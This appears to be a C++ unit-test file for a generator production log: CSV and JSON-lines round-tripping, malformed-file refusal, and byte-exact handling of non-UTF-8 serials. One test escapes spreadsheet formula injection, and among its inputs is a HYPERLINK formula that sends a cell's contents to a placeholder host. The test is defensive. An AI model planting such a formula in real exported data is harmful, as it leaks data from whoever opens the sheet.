// The production line's log read back: each generator's latest record,
// whatever the fields of its records hold, and refusal of a file that is no
// such log. What a record says of settings it did not see.

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <map>
#include <set>
#include <string>
#include <vector>

#include "core/ProductionRecord.h"

namespace tessaline {
namespace {

ProductionEntry Entry(const std::string& serial, bool confirmed, const std::string& message = {}) {
  ProductionEntry entry;
  entry.Time = "2026-12-17T10:42:07+01:00";
  entry.Serial = serial;
  entry.Path = "sim:generator-1";
  entry.Confirmed = confirmed;
  entry.Message = message;
  entry.ProfileFingerprint = confirmed ? "f1" : "f2";
  if (confirmed) entry.Settings = TDeviceSettings{};
  return entry;
}

TEST(ProductionRecord, ALogReadsBackAsWritten) {
  // A serial with a comma and a quote, a message over several lines (as an
  // echo that differs gives), a serial that failed before it was confirmed.
  const std::vector<ProductionEntry> entries = {
      Entry("LAB,\"7\"", true),
      Entry("SIM-0002", false,
            "Error get device echo.\nThe generator holds Low band Pilot1 160.001 MHz; "
            "160.000 MHz was sent."),
      Entry("SIM-0003", false, "Time out operation."),
      Entry("SIM-0003", true),
  };
  for (const RecordFormat format : {RecordFormat::Csv, RecordFormat::JsonLines}) {
    SCOPED_TRACE(format == RecordFormat::Csv ? "csv" : "jsonl");
    std::string text = RecordHeader(format);
    for (const ProductionEntry& entry : entries) text += RecordLine(format, entry);
    const RecordLog log = ReadRecordLog(text);
    EXPECT_EQ(log.Format, format);
    const std::map<GeneratorKey, LatestRecord> latest = {
        {{"sim:generator-1", "LAB,\"7\""}, {true, "f1"}},
        {{"sim:generator-1", "SIM-0002"}, {false, "f2"}},
        {{"sim:generator-1", "SIM-0003"}, {true, "f1"}},
    };
    ASSERT_EQ(log.Latest.size(), latest.size());
    for (const auto& [key, record] : latest) {
      SCOPED_TRACE(key.second);
      EXPECT_EQ(log.Latest.at(key).Confirmed, record.Confirmed);
      EXPECT_EQ(log.Latest.at(key).ProfileFingerprint, record.ProfileFingerprint);
    }
  }
}

TEST(ProductionRecord, AFileThatIsNoLogIsRefused) {
  const std::string header = RecordHeader(RecordFormat::Csv);
  const std::string line = RecordLine(RecordFormat::Csv, Entry("SIM-0001", true));
  const std::vector<std::string> texts = {
      R"({"tvStandard":0,"low":{}})"
      "\n",                                               // a profile
      "serial,result\r\nSIM-0001,confirmed\r\n",          // another table
      "time,result\r\n2026,confirmed\r\n",                // no serial column
      header + line.substr(0, line.rfind(',')) + "\r\n",  // a record short of a field
      header + line + "2026-12-17,\"SIM-0002",            // cut off inside quotes
      RecordLine(RecordFormat::JsonLines, Entry("SIM-0001", true)) + "SIM-0002 confirmed\n",
  };
  for (const std::string& text : texts) {
    SCOPED_TRACE(text);
    EXPECT_THROW(ReadRecordLog(text), RecordLogError);
  }
}

// A log written before records carried a fingerprint matches no profile.
TEST(ProductionRecord, ARecordWithoutFingerprintMatchesNoProfile) {
  const RecordLog log = ReadRecordLog(
      "time,serial,path,hardware,result,message\r\n2026-12-17T10:42:07+01:00,SIM-0001,sim:generator-1,1,confirmed,\r\n");
  ASSERT_EQ(log.Latest.size(), 1u);
  const LatestRecord& record = log.Latest.at({"sim:generator-1", "SIM-0001"});
  EXPECT_TRUE(record.Confirmed);
  EXPECT_EQ(record.ProfileFingerprint, "");
}

// A generator that did not answer: every settings field is empty, none
// filled in from a model's defaults.
TEST(ProductionRecord, SettingsNotReadAreLeftEmpty) {
  const std::set<std::string> told = {"time", "serial", "path", "result", "message", "profile", "profile_sha256"};
  ProductionEntry entry = Entry("SIM-0002", false, "Time out operation.");
  entry.ProfileName = "p.json";
  for (const auto& [name, text] : RecordFields(entry)) {
    SCOPED_TRACE(name);
    EXPECT_EQ(text.empty(), told.count(name) == 0) << text;
  }
}

// Fields a spreadsheet would take for a formula stay text, and read back
// as written; so does a field that starts with the apostrophe that marks them.
TEST(ProductionRecord, FormulaLikeFieldsStayTextAndReadBack) {
  const std::vector<std::string> serials = {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
                                            "-2+3",
                                            "+1",
                                            "@SUM(A1)",
                                            "\tx",
                                            "\rx",
                                            "'=1",
                                            "'x",
                                            "'",
                                            "a=b"};
  std::string text = RecordHeader(RecordFormat::Csv);
  for (const std::string& serial : serials) {
    ProductionEntry entry = Entry(serial, true);
    entry.Path = serial;
    const std::string line = RecordLine(RecordFormat::Csv, entry);
    // After the time, each field as a spreadsheet sees it: quoted or not,
    // it starts with no formula sign.
    for (std::size_t at = line.find(','); at != std::string::npos; at = line.find(',', at + 1)) {
      std::size_t start = at + 1;
      if (line[start] == '"') ++start;
      EXPECT_EQ(std::string("=+-@\t\r").find(line[start]), std::string::npos) << line;
    }
    text += line;
  }
  const RecordLog log = ReadRecordLog(text);
  ASSERT_EQ(log.Latest.size(), serials.size());
  for (const std::string& serial : serials) EXPECT_EQ(log.Latest.count({serial, serial}), 1u) << serial;
}

// A JSON-lines record names the settings with the readable profile's keys,
// numbers as numbers; settings not read are null.
TEST(ProductionRecord, AJsonRecordUsesTheProfilesKeysAndNumbers) {
  ProductionEntry entry = Entry("SIM-0001", true);
  entry.Settings->Hardware = 1;
  SetBand(*entry.Settings, Band::Low, {1, 1, 2, 27, 119995000, 125995000});
  const auto confirmed = nlohmann::json::parse(RecordLine(RecordFormat::JsonLines, entry));
  EXPECT_EQ(confirmed.at("hardware"), 1);
  EXPECT_EQ(confirmed.at("standard"), "NTSC");
  EXPECT_EQ(confirmed.at("low"), nlohmann::json::parse(R"({"on":true,"channel":"14/123MHz","pilot1MHz":119.995,)"
                                                       R"("pilot2MHz":125.995,"code":"3","levelDbmv":27.0})"));
  EXPECT_EQ(confirmed.at("high").at("channel"), "- Customized -");

  const auto failed =
      nlohmann::json::parse(RecordLine(RecordFormat::JsonLines, Entry("SIM-0002", false, "Time out operation.")));
  for (const char* unread : {"hardware", "standard", "low", "high"}) EXPECT_TRUE(failed.at(unread).is_null()) << unread;
  EXPECT_EQ(failed.at("message"), "Time out operation.");
}

// A serial is the device's bytes, a path the system's: a text that is no
// UTF-8 keeps the JSON valid, shows each stray byte, keeps its bytes
// exactly beside it, and reads back as it was.
TEST(ProductionRecord, TextThatIsNoUtf8IsKeptExactly) {
  struct Case {
    std::string Serial;
    std::string Shown;  // empty: valid UTF-8, written as it is
  };
  const std::vector<Case> cases = {
      {"SIM-\xff", "SIM-\\xFF"},
      {"\xc3", "\\xC3"},                             // a character cut short
      {"\xc0\xaf/x", "\\xC0\\xAF/x"},                // an overlong "/"
      {"\xed\xa0\x80", "\\xED\\xA0\\x80"},           // a surrogate
      {"\xf4\x90\x80\x80", "\\xF4\\x90\\x80\\x80"},  // beyond U+10FFFF
      {"Gr\xc3\xbc\xc3\x9f"
       "e \xf0\x9f\x93\xa1",
       ""},  // valid, letters of two and four bytes
  };
  std::string log;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Shown);
    ProductionEntry entry = Entry(c.Serial, true);
    entry.Path = c.Serial;
    const std::string line = RecordLine(RecordFormat::JsonLines, entry);
    const auto record = nlohmann::json::parse(line);
    EXPECT_EQ(record.at("serial"), c.Shown.empty() ? c.Serial : c.Shown);
    EXPECT_EQ(record.contains("serial_hex"), !c.Shown.empty());
    EXPECT_EQ(record.contains("path_hex"), !c.Shown.empty());
    log += line;
  }
  const RecordLog read = ReadRecordLog(log);
  ASSERT_EQ(read.Latest.size(), cases.size());
  for (const Case& c : cases) EXPECT_EQ(read.Latest.count({c.Serial, c.Serial}), 1u) << c.Shown;
}

}  // namespace
}  // namespace tessaline
